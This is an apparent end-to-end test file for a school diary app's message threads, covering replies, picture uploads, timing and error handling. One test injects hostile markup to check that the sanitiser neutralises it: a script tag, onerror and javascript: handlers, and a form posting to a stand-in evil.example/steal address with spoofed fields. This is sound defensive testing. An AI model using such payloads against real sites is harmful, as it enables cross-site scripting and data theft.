// A diary thread against the stand-in school: the learner's thread screen and the staff
// thread sheet, the server's fragment shown through the sanitiser with our own controls,
// the reply with its picture uploaded as Base64 text and the 3000 ms wait, and what
// happens when a post, an upload or a thread answer goes wrong.
import { test, expect, type Device, type SessionValues } from '../fixtures';
import type { School } from '../../support/school';
import { API_KEY, CARRIED_KEYS, cards, DIARY_PATH, expectLeaving, expectLogOut, setKeys, expectSpinnerGone, STAFF, openAsLars, openAsMira, pickPicture, PIXEL, PIXEL_BASE64, received, SCHOOL_PATH } from './diary';

/**
 * The learner screen and the staff sheet call the same three endpoints. What differs is the
 * folder: DIARY_PATH for the learner, SCHOOL_PATH for the staff.
 */
const THREAD = 'fetch_communication_det_api.php';
const POST = 'post_record_api.php';
const UPLOAD = 'file_upload_api.php';
/**
 * The keys a tapped card leaves for the thread screen. Using satisfies checks the names and values
 * against SessionValues but keeps the exact type, so both values remain known strings.
 */
const HANDED = { orv_app_com_tracking_id: '1001', orv_app_com_fetch_type: 'id_based' } satisfies SessionValues;

/**
 * Without a third argument the thread 1001 is handed over. Passing an empty object replaces that
 * default and opens the screen with no thread at all, which ends in the missing-id alert.
 */
async function openThread(device: Device, school: School, keys: SessionValues = HANDED): Promise<void> {
  await openAsMira(device, school, 'commuication_details', { icon_name: 'fa fa-comments', ...keys });
}

const form = (device: Device) => device.view('#communication_details #reply-form');

/**
 * A file the app keeps on the device (a document saved for offline reading), and a
 * thread whose reply form names it in the picture slot, as markup from the server could.
 */
async function threadNamingSavedFile(device: Device, name: string, content: string): Promise<{ saved: string; filled: string }> {
  await device.webview.evaluate(
    async ([file, text]) => {
      // Runs inside the web view, so the file lands in the private storage of the app's own
      // origin. Both the folder and the file are created when absent, and the text is in the file
      // only once the stream has been closed.
      const dir = await (await navigator.storage.getDirectory()).getDirectoryHandle('external', { create: true });
      const out = await (await dir.getFileHandle(file!, { create: true })).createWritable();
      await out.write(text!);
      await out.close();
    },
    [name, content],
  );
  const saved = `orvfile://external/${name}`;
  // The picture slot arrives already filled with the saved file's address, while tracking_id and
  // created_by come without a value and are left for the page to fill. The controls carry the same
  // ids as in an ordinary thread, so the page treats this form like any other.
  const filled = `<div class="thread-message">Please reply</div>
      <form id="reply-form">
        <input type="hidden" id="tracking_id" name="tracking_id">
        <input type="hidden" id="created_by" name="created_by">
        <textarea id="msg" name="msg"></textarea>
        <input type="hidden" id="attachments1" name="attachments1" value="${saved}">
        <div id="photoCapture1">Image</div>
        <div id="img_div1"><img id="photo1" src=""><span id="remove1">Remove</span></div>
        <button type="button" id="reply_btn">Reply</button>
      </form>`;
  return { saved, filled };
}

test.describe('the learner thread', () => {
  test('fetches the handed thread on the diary path, fills the form, removes the keys; a reply with a picture is posted, uploaded and shown', async ({ device, school }) => {
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    const [fetch] = await received(school, THREAD, 1);
    expect(fetch!.path).toBe(`${DIARY_PATH}${THREAD}`);
    expect(fetch!.fields).toEqual([['api_key', API_KEY], ['type', 'id_based'], ['value', '1001'], ['username', 'parent1']]);
    // The server's form is completed on the device: the id comes from the handed key and
    // created_by is the signed-in user's name. The keys have done their work by then and are gone.
    await expect(device.view('#tracking_id')).toHaveValue('1001');
    await expect(device.view('#created_by')).toHaveValue('parent1');
    expect(await device.key('orv_app_com_tracking_id')).toBeNull();
    expect(await device.key('orv_app_com_fetch_type')).toBeNull();
    await expect(device.view('#page_header')).toHaveText('Message');
    await expect(device.view('.stu_name1')).toHaveText('Mira Halvorsen');
    await expectSpinnerGone(device);

    await device.view('#msg').fill('Here is the sheet,\nas promised.');
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#img_div1')).toBeVisible();
    await expect(device.view('#photoCapture1')).toBeHidden();
    // Two addresses stand for one picture. The preview shows a blob address, while the form field
    // holds the app's own orvfile address, and it is the latter that goes out in the post.
    await expect(device.view('#photo1')).toHaveAttribute('src', /^blob:/);
    // On the learner screen these two key names end in 1; the staff sheet uses the same names
    // without it, as the last test shows.
    expect(await device.key('orv_app_id_number1')).toBe('1');
    expect(await device.key('orv_app_photo_id1')).toBe('photo1');
    const local = await device.view('#attachments1').inputValue();
    expect(local).toMatch(/^orvfile:\/\/picked\/[0-9a-f-]+\.png$/);

    await device.view('#reply_btn').click();
    await expect(device.view('#preloader')).toBeVisible();
    const [post] = await received(school, POST, 1);
    expect(post!.path).toBe(`${DIARY_PATH}${POST}`);
    // The line break typed as a bare newline arrives as a carriage return plus newline, the way
    // forms are encoded. The picture itself is not in the post, just its local address.
    expect(post!.fields).toEqual([['tracking_id', '1001'], ['created_by', 'parent1'], ['msg', 'Here is the sheet,\r\nas promised.'], ['attachments1', local]]);
    const [upload] = await received(school, UPLOAD, 1);
    expect(upload!.path).toBe(`${DIARY_PATH}${UPLOAD}`);
    // Checks the test's own two constants against each other, so a mismatch in the upload below
    // can be blamed on the app.
    expect(PIXEL.toString('base64')).toBe(PIXEL_BASE64);
    // The file name is built from the form field's name, the word com_replies and the id the post
    // was answered with. The upload can therefore start only after the post's answer:
    // attachments1, com_replies and 6001 joined by hyphens.
    expect(upload!.fields).toEqual([['fileUpload', PIXEL_BASE64], ['fileName', 'attachments1-com_replies-6001']]);
    // Two text parts and nothing else: no file part, no part of its own type.
    const parts = upload!.raw.split(/--[^\r\n]+\r\n/).filter((p) => p.includes('Content-Disposition'));
    // The raw body is cut at its boundary lines, and the first header line of each part is
    // compared. This shows what the parsed fields cannot: how the parts were declared.
    expect(parts.map((p) => p.split('\r\n')[0])).toEqual(['Content-Disposition: form-data; name="fileUpload"', 'Content-Disposition: form-data; name="fileName"']);
    expect(upload!.raw).not.toMatch(/filename=|Content-Type:/i);
    expect(upload!.headers['content-type']).toMatch(/^multipart\/form-data; boundary=/);

    // The wait ends at the tick after the upload's answer: 3000 ms after the post's.
    const [, again] = await received(school, THREAD, 2);
    // Up to 100 ms of slack is allowed under the 3000 ms wait, so small timing differences do not
    // fail the test.
    expect(again!.at - post!.at).toBeGreaterThanOrEqual(2900);
    expect(again!.fields).toEqual(fetch!.fields);
    await expect(device.view('.thread-message')).toHaveCount(3);
    await expect(device.view('.thread-message').last()).toContainText('Here is the sheet,');
    // The picture comes back in the thread as exactly the Base64 text that was uploaded, which
    // closes the circle from the chosen file to the shown message.
    await expect(device.view('.thread-message').last().locator('img')).toHaveAttribute('src', `data:image/png;base64,${PIXEL_BASE64}`);
    // The refetched thread brings a fresh form, so neither the text nor the picture of the sent
    // reply is left to be sent twice.
    await expect(device.view('#msg')).toHaveValue('');
    await expect(device.view('#attachments1')).toHaveValue('');
    await expectSpinnerGone(device);

    // A picture removed again is not sent; the wait still ends 3000 ms after the answer.
    await device.view('#msg').fill('   ');
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
    await device.view('#remove1').click();
    await expect(device.view('#img_div1')).toBeHidden();
    await expect(device.view('#photoCapture1')).toBeVisible();
    await device.view('#reply_btn').click();
    const [, second] = await received(school, POST, 2);
    // Three spaces are posted as typed: the text is not trimmed, and only a message with nothing
    // in it is stopped by the alert. The removed picture leaves the field present but empty.
    expect(second!.fields).toEqual([['tracking_id', '1001'], ['created_by', 'parent1'], ['msg', '   '], ['attachments1', '']]);
    const third = (await received(school, THREAD, 3))[2]!;
    expect(third.at - second!.at).toBeGreaterThanOrEqual(2900);
    // The count is still the one from the first reply.
    expect(await school.requests(UPLOAD)).toHaveLength(1);
    await expect(device.view('.thread-message')).toHaveCount(4);
  });

  test("the form's picture controls read as the compose forms' ones: the icon over the word, Remove a kit button under the preview", async ({ device, school }) => {
    await openThread(device, school);
    await expect(device.view('#photoCapture1')).toBeVisible();
    // The word "Image" is a bare text node without a box of its own, so a Range around it is
    // needed to measure where it starts. The gap is the distance from the icon's lower edge to the
    // top of the word.
    const [iconHeight, gap] = await device.view('#photoCapture1').evaluate((button) => {
      const icon = button.querySelector('i')!.getBoundingClientRect();
      const word = [...button.childNodes].find((n) => n.nodeType === Node.TEXT_NODE && n.textContent!.trim() === 'Image')!;
      const range = document.createRange();
      range.selectNodeContents(word);
      return [icon.height, range.getBoundingClientRect().top - icon.bottom];
    });
    expect(iconHeight).toBeGreaterThanOrEqual(24);
    // The server's line break between the two would leave a blank line of its own.
    expect(gap).toBeLessThanOrEqual(8);

    // A picture chosen: Remove is a button of the kit under the preview, as on the compose forms.
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#remove1')).toBeVisible();
    // Both edges are read in one call, so they belong to the same layout and cannot be parted by
    // the preview still growing between two reads.
    const [photoBottom, removeTop] = await device.webview.evaluate(() => [
      document.getElementById('photo1')!.getBoundingClientRect().bottom,
      document.getElementById('remove1')!.getBoundingClientRect().top,
    ]);
    expect(removeTop).toBeGreaterThanOrEqual(photoBottom);
    const colours = (id: string) => device.view(`#${id}`).evaluate((e) => [getComputedStyle(e).backgroundColor, getComputedStyle(e).color]);
    // Remove is compared with the Reply button instead of with fixed colours, so a change of the
    // kit's colours does not break the test as long as both change together.
    expect(await colours('remove1')).toEqual(await colours('reply_btn'));
  });

  test('an upload answered 500 ends the wait with the notice; the thread is not fetched again and the form stays', async ({ device, school }) => {
    // The post itself succeeds here; it is the second step, the picture, that fails.
    await school.reply(UPLOAD, { status: 500, body: 'disk full' });
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    await device.view('#msg').fill('With a picture');
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
    await device.view('#reply_btn').click();
    await device.expectAlert('Please contact your School!');
    await expectSpinnerGone(device);
    await device.press('OK');
    // Longer than the 3000 ms wait, so a refetch that had not been cancelled would have happened
    // by now and would show in the count.
    await device.page.waitForTimeout(3500);
    expect(await school.requests(THREAD)).toHaveLength(1);
    await expect(device.view('#msg')).toHaveValue('With a picture');
    await expect(device.view('#img_div1')).toBeVisible();
  });

  test('a post that fails, or answers with what is plainly no id, uploads nothing and keeps the form', async ({ device, school }) => {
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    // Besides the error status there are answers that look like a success but hold no usable id:
    // markup, a JSON object, nothing, a run of 65 digits and two lines. The long number shows that
    // digits alone are not enough.
    const answers = [{ status: 500, body: '' }, { body: '<b>Warning</b>: mysql error' }, { json: { Result: 'Fail', msg: 'No' } }, { body: '' }, { body: '7'.repeat(65) }, { body: '6001\r\n6002' }];
    for (const answer of answers) {
      await school.reply(POST, answer);
      await device.view('#msg').fill('Hello');
      // A failed post keeps the form, so the picture from the first round is normally still there.
      // It is picked only when the field is empty, because the picture button is hidden while a
      // preview is shown.
      if ((await device.view('#attachments1').inputValue()) === '') await pickPicture(device, () => device.view('#photoCapture1').click());
      await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
      await device.view('#reply_btn').click();
      await device.expectAlert('Please contact your School!');
      await device.press('OK');
      await expectSpinnerGone(device);
    }
    // One wait after the loop covers all six rounds: it outlasts 3000 ms, so a refetch started by
    // the last of them would be counted as well.
    await device.page.waitForTimeout(3200);
    expect(await school.requests(UPLOAD)).toHaveLength(0);
    expect(await school.requests(THREAD)).toHaveLength(1);
    await expect(device.view('#msg')).toHaveValue('Hello');
  });

  test('a reply whose upload outlasts half a minute still shows the thread again; an id of any form names the picture', async ({ device, school }) => {
    // The clock has to be in place before the screen opens, so that the timers the page starts are
    // the ones fastForward can move.
    await device.page.clock.install();
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    await device.view('#msg').fill('Slow line');
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
    // The answer is trimmed and its slashes become underscores: " COM/2026/57 " with its newline
    // gives COM_2026_57 in the file name. An id need not be a number.
    await school.reply(POST, { body: ' COM/2026/57 \n' });
    // These 4000 ms pass at the school in real time and are not moved by the page's clock, so the
    // upload is still unanswered when the clock jumps ahead.
    await school.reply(UPLOAD, { json: { Result: 'Success', Response: 1, msg: 'File uploaded' }, delayMs: 4000 });
    await device.view('#reply_btn').click();
    const [upload] = await received(school, UPLOAD, 1);
    expect(upload!.fields).toEqual([['fileUpload', PIXEL_BASE64], ['fileName', 'attachments1-com_replies-COM_2026_57']]);
    // Must come after the upload has arrived at the school, or the jump would fall into an earlier
    // step. For the page 45 seconds go by at once, and the preloader still showing means that it
    // has not given up.
    await device.page.clock.fastForward(45_000);
    await expect(device.view('#preloader')).toBeVisible();
    const [, again] = await received(school, THREAD, 2);
    expect(again!.fields).toEqual([['api_key', API_KEY], ['type', 'id_based'], ['value', '1001'], ['username', 'parent1']]);
    await expectSpinnerGone(device);
    await expect(device.dialog).toHaveCount(0);
    await expect(device.view('#msg')).toHaveValue('');
  });

  test('a reply form that comes with its picture field filled uploads nothing the family did not pick', async ({ device, school }) => {
    // A report card kept for offline reading, and a thread that names it in the slot.
    await openThread(device, school, {});
    // The first opening had no thread to show and ends in the alert. It serves to have the app
    // running, so that the file can be written to its storage.
    await device.press('OK');
    const { saved, filled } = await threadNamingSavedFile(device, 'report_card7.pdf', '%PDF-1.4 Mira, term 2');
    // Three answers cover the opening and the refetch after each of the first two replies. The
    // third reply is then written in the form from the third answer.
    await school.reply(THREAD, { body: filled, times: 3 });
    await setKeys(device, HANDED);
    await device.open('commuication_details');
    await device.expectScreen('commuication_details');
    await expect(form(device)).toBeVisible();
    // The markup named the saved file here, and the page has emptied the field before showing the
    // form.
    await expect(device.view('#attachments1')).toHaveValue('');

    // Nothing picked: no upload, and the post names no picture.
    await device.view('#msg').fill('No picture');
    await device.view('#reply_btn').click();
    const [first] = await received(school, POST, 1);
    expect(first!.fields).toEqual([['tracking_id', '1001'], ['created_by', 'parent1'], ['msg', 'No picture'], ['attachments1', '']]);
    // The refetch replaces the whole form, so the next reply may be started only after it has
    // come; anything typed earlier would be lost with the old form.
    await received(school, THREAD, 2);
    await expectSpinnerGone(device);

    // The field set again behind the page's back after a pick and a Remove: still nothing.
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await device.view('#remove1').click();
    // Sets the value directly, which fires no input or change event, so the page gets no sign that
    // the field was altered. What is uploaded must then depend on the page's own record of the
    // pick, not on the field.
    await device.view('#attachments1').evaluate((el, url) => ((el as HTMLInputElement).value = url), saved);
    await device.view('#msg').fill('Removed');
    await device.view('#reply_btn').click();
    await received(school, POST, 2);
    await received(school, THREAD, 3);
    await expectSpinnerGone(device);

    // A picture the family picks is the one that goes, whatever the field says by then.
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await device.view('#attachments1').evaluate((el, url) => ((el as HTMLInputElement).value = url), saved);
    await device.view('#msg').fill('With my picture');
    await device.view('#reply_btn').click();
    // Any further upload would land in more. Expecting it to be empty also covers the two earlier
    // replies, which must have uploaded nothing.
    const [upload, ...more] = await received(school, UPLOAD, 1);
    expect(more).toEqual([]);
    // The content is the picked picture, not the saved document, although the field named the
    // document at the time. The id 6003 belongs to the third post, so the upload goes with the
    // right reply.
    expect(upload!.fields).toEqual([['fileUpload', PIXEL_BASE64], ['fileName', 'attachments1-com_replies-6003']]);
  });

  test('no handed thread, an empty message, no network', async ({ device, school }) => {
    await openThread(device, school, {});
    await device.expectAlert('Message Tracking ID is not available');
    await device.press('OK');
    await expectSpinnerGone(device);
    expect(await school.requests(THREAD)).toHaveLength(0);
    // Even without a thread the hardware back leads to the list of messages, so the user is not
    // stuck on an empty screen.
    await device.back();
    await device.expectScreen('view_communications');

    // Writes the keys into storage without a navigation, so the list stays on screen and its first
    // card can be tapped next.
    await device.page.evaluate((keys) => Object.entries(keys).forEach(([k, v]) => localStorage.setItem(k, v)), HANDED);
    await cards(device).first().waitFor();
    await cards(device).first().click();
    await device.expectScreen('commuication_details');
    await expect(form(device)).toBeVisible();
    await device.view('#reply_btn').click();
    await device.expectAlert('Please Enter Message');
    await device.press('OK');
    await device.view('#msg').fill('Hello');
    // The network goes only after the form has loaded and the message is filled in, so this tap
    // passes the check for an empty message and is stopped by the connection check instead.
    await device.setOffline(true);
    await device.view('#reply_btn').click();
    await device.expectAlert('Please check Internet connection');
    await device.press('OK');
    // Counts for both taps on Reply: neither the empty message nor the one written offline was
    // sent.
    expect(await school.requests(POST)).toHaveLength(0);
  });

  test('a picture over 5000000 bytes is refused and the one chosen before stays; exactly 5000000 is taken', async ({ device, school }) => {
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    // Starts with the bytes of the small picture and fills the rest with zeros, so the beginning
    // is still that of a PNG while the length is exact to the byte.
    const big = (size: number) => {
      const b = Buffer.alloc(size);
      PIXEL.copy(b);
      return { name: `big${size}.png`, mimeType: 'image/png', buffer: b };
    };
    await pickPicture(device, () => device.view('#photoCapture1').click(), big(5_000_000));
    await expect(device.view('#img_div1')).toBeVisible();
    const first = await device.view('#attachments1').inputValue();
    // The preview is tapped this time, because the picture button is hidden once a picture is
    // chosen. The limit counts decimal bytes: 5000001 is refused although it is less than five
    // times 1024 times 1024.
    await pickPicture(device, () => device.view('#photo1').click(), big(5_000_001));
    await device.expectAlert('File size is more than 5 MB, please choose smaller size');
    await device.press('OK');
    // The field still holds the very same address, so the refusal came before the earlier choice
    // was touched.
    await expect(device.view('#attachments1')).toHaveValue(first);
    await expect(device.view('#img_div1')).toBeVisible();
  });

  test('hostile fragment markup: nothing of it runs, and its controls are ours', async ({ device, school }) => {
    // Each handler would leave its own word, so a failure tells which one ran. The script writes
    // to the parent window and the others to their own, which is why both windows are looked at in
    // the end. The form also brings values for the id and the user that the page must replace.
    const hostile = `<script>window.parent.__pwned = 'script'</script>
      <img src="x" onerror="window.__pwned = 'img'">
      <a id="bad_link" href="javascript:window.__pwned='link'">link</a>
      <div id="logout_btn">not the footer</div>
      <iframe src="javascript:alert(1)"></iframe>
      <form id="reply-form" action="https://evil.example/steal" method="post" onsubmit="window.__pwned='submit'">
        <input type="hidden" id="tracking_id" name="tracking_id" value="999">
        <input type="hidden" id="created_by" name="created_by" value="mallory">
        <input type="file" name="upload">
        <textarea id="msg" name="msg" onfocus="window.__pwned='focus'"></textarea>
        <input type="hidden" id="attachments1" name="attachments1" value="">
        <input type="submit" id="reply_btn" value="Reply" onclick="window.__pwned='click'">
      </form>`;
    await school.reply(THREAD, { body: hostile });
    await openThread(device, school);
    await expect(form(device)).toBeVisible();
    await expect(device.view('#communication_details script, #communication_details iframe, #communication_details input[type=file]')).toHaveCount(0);
    await expect(device.view('#communication_details [onclick], #communication_details [onerror], #communication_details [onsubmit]')).toHaveCount(0);
    // The pattern matches any character, so the check passes when the link has no href as well as
    // when it has an empty one.
    await expect(device.view('#bad_link')).not.toHaveAttribute('href', /./);
    // An element from the server must not share its id with the footer's Log Out button, or a
    // lookup by id could find the wrong one.
    await expect(device.view('#communication_details #logout_btn')).toHaveCount(0);
    await expect(device.view('#reply-form')).not.toHaveAttribute('action', /evil/);
    await expect(device.view('#tracking_id')).toHaveValue('1001');
    await expect(device.view('#created_by')).toHaveValue('parent1');
    await device.view('#msg').fill('Hi');
    await device.view('#reply_btn').click();
    const [post] = await received(school, POST, 1);
    expect(post!.path).toBe(`${DIARY_PATH}${POST}`);
    // The fragment said 999 and "mallory"; the post carries the handed id and the signed-in user.
    // It goes to the diary path and not to the address in the form's action.
    expect(post!.fields).toEqual([['tracking_id', '1001'], ['created_by', 'parent1'], ['msg', 'Hi'], ['attachments1', '']]);
    expect(await device.webview.evaluate(() => (window as { __pwned?: string }).__pwned ?? null)).toBeNull();
    expect(await device.page.evaluate(() => (window as { __pwned?: string }).__pwned ?? null)).toBeNull();
    expect((await school.requests()).filter((r) => r.path.includes('steal'))).toEqual([]);
  });

  test('Home, the middle button, the arrow and the hardware back; Log Out with the diary form', async ({ device, school }) => {
    await openThread(device, school);
    // Waits for the form and for the spinner to go, which is the state the screen must reach
    // before the next way off is tried.
    const shown = async () => {
      await expect(form(device)).toBeVisible();
      await expectSpinnerGone(device);
    };
    // Until its 300 ms have passed, the screen would still remove the keys set for the next opening.
    await shown();
    // Here the middle button leads to the list of messages, whereas on the notification screens it
    // leads to the student screen. The handed keys are passed along because an opening that shows
    // its thread removes them.
    await expectLeaving(
      device,
      'commuication_details',
      [
        ['back', 'view_communications', CARRIED_KEYS],
        ['#arrow_back', 'view_communications', ['menuName']],
        ['#student_page', 'view_communications', []],
        ['#home_page', 'home', []],
      ],
      HANDED,
      shown,
    );
    // The keys are set once more for the same reason: the openings above have used them up, and
    // without them the alert would cover the screen.
    await setKeys(device, HANDED);
    await device.open('commuication_details');
    await device.expectScreen('commuication_details');
    await shown();
    await expectLogOut(device, false);
  });
});

test.describe('the staff thread sheet', () => {
  // Looked up inside the modal, so that elements of the list behind the sheet are not taken for
  // parts of the thread.
  const sheet = (device: Device) => device.view('#communication_details_modal');

  test('a card opens its thread in the sheet on the school path; an answer for an earlier card is dropped', async ({ device, school }) => {
    // The slow answer is used up by the first card's request. The third card's request gets the
    // school's ordinary thread and overtakes it.
    await school.reply(THREAD, { body: '<p id="late">Thread of the first card</p><form id="reply-form"><input id="tracking_id" name="tracking_id"></form>', delayMs: 2500 });
    await openAsLars(device, school, 'view_communications_external');
    await expect(cards(device)).toHaveCount(3);
    await cards(device).nth(0).click();
    await expect(sheet(device)).toHaveClass(/menu-active/);
    await expect(device.view('#modal_header')).toHaveText('Museum trip consent form');
    await expect(sheet(device).locator('.thread-loading')).toBeVisible();
    await sheet(device).locator('.close-menu').click();
    await cards(device).nth(2).click();
    await expect(device.view('#modal_header')).toHaveText('Library books overdue');
    await expect(sheet(device).locator('.thread-about')).toContainText('Tracking ID 3001');
    // On the staff side the key follows the tapped card and is still there after the thread has
    // loaded, unlike on the learner screen.
    expect(await device.key('orv_app_com_tracking_id')).toBe('3001');
    const fetches = await received(school, THREAD, 2);
    expect(fetches.map((f) => f.path)).toEqual([`${SCHOOL_PATH}${THREAD}`, `${SCHOOL_PATH}${THREAD}`]);
    expect(fetches[1]!.fields).toEqual([['api_key', API_KEY], ['type', 'id_based'], ['value', '3001'], ['username', 'staff1']]);
    // By the end of this pause the first card's answer, delayed by 2500 ms, has arrived. Only then
    // does its absence from the sheet prove that it was dropped and not merely late.
    await device.page.waitForTimeout(2800);
    await expect(device.view('#late')).toHaveCount(0);
    await expect(device.view('#tracking_id')).toHaveValue('3001');

    // Each tap empties the sheet: never a thread under another card's subject.
    await school.reply(THREAD, { body: '<p>slow</p>', delayMs: 1500 });
    await sheet(device).locator('.close-menu').click();
    await cards(device).nth(1).click();
    await expect(device.view('#modal_header')).toHaveText('Bus pick-up time');
    await expect(sheet(device).locator('.thread-loading')).toBeVisible();
    // The previous card's reply form must be gone while the new thread loads, otherwise a reply
    // written now would go to the wrong thread.
    await expect(sheet(device).locator('#reply-form')).toHaveCount(0);
  });

  test("a picture goes only with the reply of the thread it was picked in, never one the sheet's markup names", async ({ device, school }) => {
    await openAsLars(device, school, 'view_communications_teacher');
    // Waits for the first card to appear without fixing how many there are.
    await expect(cards(device)).not.toHaveCount(0);
    const { saved, filled } = await threadNamingSavedFile(device, 'payslip3.pdf', '%PDF-1.4 Lars, March');
    // Three answers for three fetches: the first card, the second card, and the refetch after the
    // reply.
    await school.reply(THREAD, { body: filled, times: 3 });

    // A picture picked in the first card's thread stays with that thread.
    await cards(device).nth(0).click();
    await expect(sheet(device).locator('#reply-form')).toBeVisible();
    await expect(device.view('#attachments1')).toHaveValue('');
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
    // Closed without replying, so the picture is left picked but unsent. This is the state in
    // which it could stray into the next thread.
    await sheet(device).locator('.close-menu').click();

    // The second card's form, its field set behind the page's back: the reply goes without a picture.
    await cards(device).nth(1).click();
    await expect(sheet(device).locator('#reply-form')).toBeVisible();
    await expect(device.view('#attachments1')).toHaveValue('');
    // The field now names the saved document, so two files could go out wrongly: this one and the
    // picture picked for the first card. The upload count of zero at the end rules out both.
    await device.view('#attachments1').evaluate((el, url) => ((el as HTMLInputElement).value = url), saved);
    await device.view('#msg').fill('No picture from me');
    await device.view('#reply_btn').click();
    const [post] = await received(school, POST, 1);
    expect(post!.path).toBe(`${SCHOOL_PATH}${POST}`);
    const [, , again] = await received(school, THREAD, 3);
    // The tracking id is taken from the key the tapped card set, so the test does not depend on
    // which thread happens to be second in the list.
    expect(again!.fields).toEqual([['api_key', API_KEY], ['type', 'id_based'], ['value', await device.key('orv_app_com_tracking_id')], ['username', 'staff1']]);
    await expectSpinnerGone(device);
    await expect(device.dialog).toHaveCount(0);
    expect(await school.requests(UPLOAD)).toHaveLength(0);
  });

  test('a thread request that fails takes the small spinner out of the sheet with the notice', async ({ device, school }) => {
    await school.reply(THREAD, { status: 500, body: 'down' });
    await openAsLars(device, school, 'view_communications_internal');
    await expect(cards(device)).toHaveCount(2);
    await cards(device).first().click();
    await device.expectAlert('Please contact your School!');
    await device.press('OK');
    // The notice alone is not enough: the sheet stays behind the alert, and a spinner left in it
    // would promise a thread that is not coming. No reply form is left either.
    await expect(sheet(device).locator('.thread-loading')).toHaveCount(0);
    await expect(sheet(device).locator('#reply-form')).toHaveCount(0);
    await expectSpinnerGone(device);
  });

  test('a template fills the message box, the empty entry empties it; the reply goes to the school path and the thread comes again', async ({ device, school }) => {
    await openAsLars(device, school, 'view_communications_teacher');
    await cards(device).first().click();
    await expect(sheet(device).locator('#reply-form')).toBeVisible();
    await expect(device.view('#created_by')).toHaveValue('staff1');
    // Typed first so that the next step shows the template replacing the text, not adding to it.
    await device.view('#msg').fill('typed first');
    await device.view('#select_template').selectOption('2');
    await expect(device.view('#msg')).toHaveValue('Could we meet at school this week? Please suggest a time that suits you.');
    const [template] = await received(school, 'fetch_template_ajax.php', 1);
    expect(template!.path).toBe(`${SCHOOL_PATH}fetch_template_ajax.php`);
    expect(template!.fields).toEqual([['type', 'select_box'], ['value', '2']]);
    // The empty entry is handled on the device: the box is cleared and no request is made. The
    // short pause after it gives a stray request time to show up in the count.
    await device.view('#select_template').selectOption('');
    await expect(device.view('#msg')).toHaveValue('');
    await device.page.waitForTimeout(300);
    expect(await school.requests('fetch_template_ajax.php')).toHaveLength(1);

    await device.view('#select_template').selectOption('1');
    await expect(device.view('#msg')).toHaveValue(/^Thank you/);
    await pickPicture(device, () => device.view('#photoCapture1').click());
    await expect(device.view('#attachments1')).toHaveValue(/^orvfile:/);
    expect(await device.key('orv_app_id_number')).toBe('1');
    expect(await device.key('orv_app_photo_id')).toBe('photo1');
    await device.view('#reply_btn').click();
    const [post] = await received(school, POST, 1);
    expect(post!.path).toBe(`${SCHOOL_PATH}${POST}`);
    // The staff form has one field more than the learner's: the chosen template goes between
    // created_by and msg.
    expect(post!.fields.map(([n]) => n)).toEqual(['tracking_id', 'created_by', 'template', 'msg', 'attachments1']);
    expect(post!.fields.slice(0, 3)).toEqual([['tracking_id', '1001'], ['created_by', 'staff1'], ['template', '1']]);
    const [upload] = await received(school, UPLOAD, 1);
    expect(upload!.path).toBe(`${SCHOOL_PATH}${UPLOAD}`);
    expect(upload!.fields).toEqual([['fileUpload', PIXEL_BASE64], ['fileName', 'attachments1-com_replies-6001']]);
    const [, again] = await received(school, THREAD, 2);
    expect(again!.fields).toEqual([['api_key', API_KEY], ['type', 'id_based'], ['value', '1001'], ['username', 'staff1']]);
    await expect(sheet(device).locator('.thread-message')).toHaveCount(3);
    await expect(sheet(device).locator('.thread-message').last()).toContainText('Lars Eide');
    await expectSpinnerGone(device);
    // The thread sheet is closed first so that the log-out starts from the list screen itself.
    // STAFF then tells the helper that this is the staff account.
    await sheet(device).locator('.close-menu').click();
    await expectLogOut(device, false, STAFF);
  });
});
